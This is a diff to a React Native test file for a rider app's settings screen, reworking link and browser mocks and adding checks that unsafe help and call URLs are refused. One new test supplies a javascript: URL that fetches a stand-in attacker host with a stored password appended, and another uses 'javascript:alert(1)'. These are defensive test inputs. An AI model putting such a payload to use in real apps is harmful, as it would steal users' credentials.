@@ -1,11 +1,11 @@
 import GorhomBottomSheet from '@gorhom/bottom-sheet';
 import { act, fireEvent, screen, waitFor, within } from '@testing-library/react-native';
+import * as WebBrowser from 'expo-web-browser';
+import { Linking } from 'react-native';
 
 import { tallwickConfig } from '@/config/clients/tallwick/config';
 import type { ClientConfiguration, SysParams } from '@/config/types';
-import { openInAppBrowserLink } from '@/core/platform/browser';
 import { getAppVersionAndBuildNumber, getPlatformName } from '@/core/platform/deviceInfo';
-import { canOpenUrl, openUrl } from '@/core/platform/linking';
 import { composeEmail } from '@/core/platform/mail';
 import { ScreenNames } from '@/navigation/ScreenNames';
 import { aClient, RIDER } from '@test/fixtures';
@@ -18,9 +18,9 @@ import SettingsListScreen from './SettingsListScreen';
 import { getSystemParamsSettingsListItems } from './settingsListItems';
 
 jest.mock('@/core/platform/push');
-jest.mock('@/core/platform/linking');
 jest.mock('@/core/platform/mail');
-jest.mock('@/core/platform/browser');
+// The opener itself runs: the in-app browser and the system's opener stand in below.
+jest.mock('expo-web-browser', () => ({ WebBrowserPresentationStyle: {}, openBrowserAsync: jest.fn(async () => ({ type: 'opened' })) }));
 jest.mock('@/core/platform/deviceInfo');
 
 setUpBackendServer();
@@ -30,9 +30,14 @@ beforeEach(() => {
   jest.mocked(getAppVersionAndBuildNumber).mockReturnValue('3.1.0 (57)');
   jest.mocked(getPlatformName).mockReturnValue('iOS');
   jest.mocked(composeEmail).mockResolvedValue(true);
-  jest.mocked(canOpenUrl).mockResolvedValue(true);
-  jest.mocked(openUrl).mockResolvedValue();
+  canOpenURL = jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(true);
+  openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
 });
+afterEach(() => jest.restoreAllMocks());
+
+const openInAppBrowser = jest.mocked(WebBrowser.openBrowserAsync);
+let canOpenURL: jest.SpyInstance;
+let openURL: jest.SpyInstance;
 
 const openList = (sysParams: SysParams = {}, client?: ClientConfiguration) =>
   renderStack({
@@ -73,7 +78,7 @@ describe('SettingsListScreen', () => {
     expect(screen.getByText('v3.1.0 (57)')).toBeOnTheScreen();
 
     fireEvent.press(screen.getByTestId('settings-row-call'));
-    expect(openUrl).toHaveBeenCalledWith('tel:+19705550199');
+    expect(openURL).toHaveBeenCalledWith('tel:+19705550199');
   });
 
   test.each([
@@ -137,7 +142,7 @@ describe('support e-mail', () => {
       'Service Area: Tallwick',
     ]);
     await waitFor(() => expect(composeEmail).toHaveBeenCalledTimes(1));
-    expect(openInAppBrowserLink).not.toHaveBeenCalled();
+    expect(openInAppBrowser).not.toHaveBeenCalled();
   });
 
   test('without any mail application the help page opens instead', async () => {
@@ -146,8 +151,17 @@ describe('support e-mail', () => {
     fireEvent.press(screen.getByTestId('settings-row-support-email'));
     expect(jest.mocked(composeEmail).mock.calls[0][0].subject).toBe('Help!');
     await waitFor(() =>
-      expect(openInAppBrowserLink).toHaveBeenCalledWith('https://tallwick.example/help', expect.any(Object)),
+      expect(openInAppBrowser).toHaveBeenCalledWith('https://tallwick.example/help', expect.any(Object)),
     );
+  });
+
+  test('a help address that is no web page is refused and the rider told so', async () => {
+    jest.mocked(composeEmail).mockResolvedValue(false);
+    const { store } = await openList({ rider_help_url: 'javascript:fetch("//evil.example/"+localStorage.getItem("user.password"))' });
+    fireEvent.press(screen.getByTestId('settings-row-support-email'));
+    await waitFor(() => expect(store.getState().app.error).toBe('Sorry, the requested url is not supported.'));
+    expect(openInAppBrowser).not.toHaveBeenCalled();
+    expect(openURL).not.toHaveBeenCalled();
   });
 });
 
@@ -210,12 +224,13 @@ describe('LostAndFoundBottomSheet', () => {
   });
 
   test.each([
-    ['cannot be opened', () => jest.mocked(canOpenUrl).mockResolvedValue(false), 'Sorry, there was an error opening the requested url.'],
-    ['cannot even be asked about', () => jest.mocked(canOpenUrl).mockRejectedValue(new Error('no')), 'Sorry, the requested url is not supported.'],
-  ])('an address that %s shows why, and the sheet stays', async (_case, arrange, message) => {
+    ['cannot be opened', 'tel:+19705550199', () => canOpenURL.mockResolvedValue(false), 'Sorry, there was an error opening the requested url.'],
+    ['cannot even be asked about', 'tel:+19705550199', () => canOpenURL.mockRejectedValue(new Error('no')), 'Sorry, the requested url is not supported.'],
+    ['is a script', 'javascript:alert(1)', () => undefined, 'Sorry, the requested url is not supported.'],
+  ])('an address that %s shows why, and the sheet stays', async (_case, callUrl, arrange, message) => {
     arrange();
     const { store } = await openSheet({
-      rider_lost_item_call_url: 'tel:+19705550199',
+      rider_lost_item_call_url: callUrl,
       rider_lost_item_custom_url: 'https://tallwick.example/lost',
       rider_lost_item_custom_title: 'Report online',
     });
@@ -224,7 +239,7 @@ describe('LostAndFoundBottomSheet', () => {
       fireEvent.press(screen.getByRole('button', { name: 'Call Us' }));
     });
     expect(store.getState().app.error).toBe(message);
-    expect(openUrl).not.toHaveBeenCalled();
+    expect(openURL).not.toHaveBeenCalled();
     expect(screen.getByRole('button', { name: 'Report online' })).toBeOnTheScreen();
   });
 });
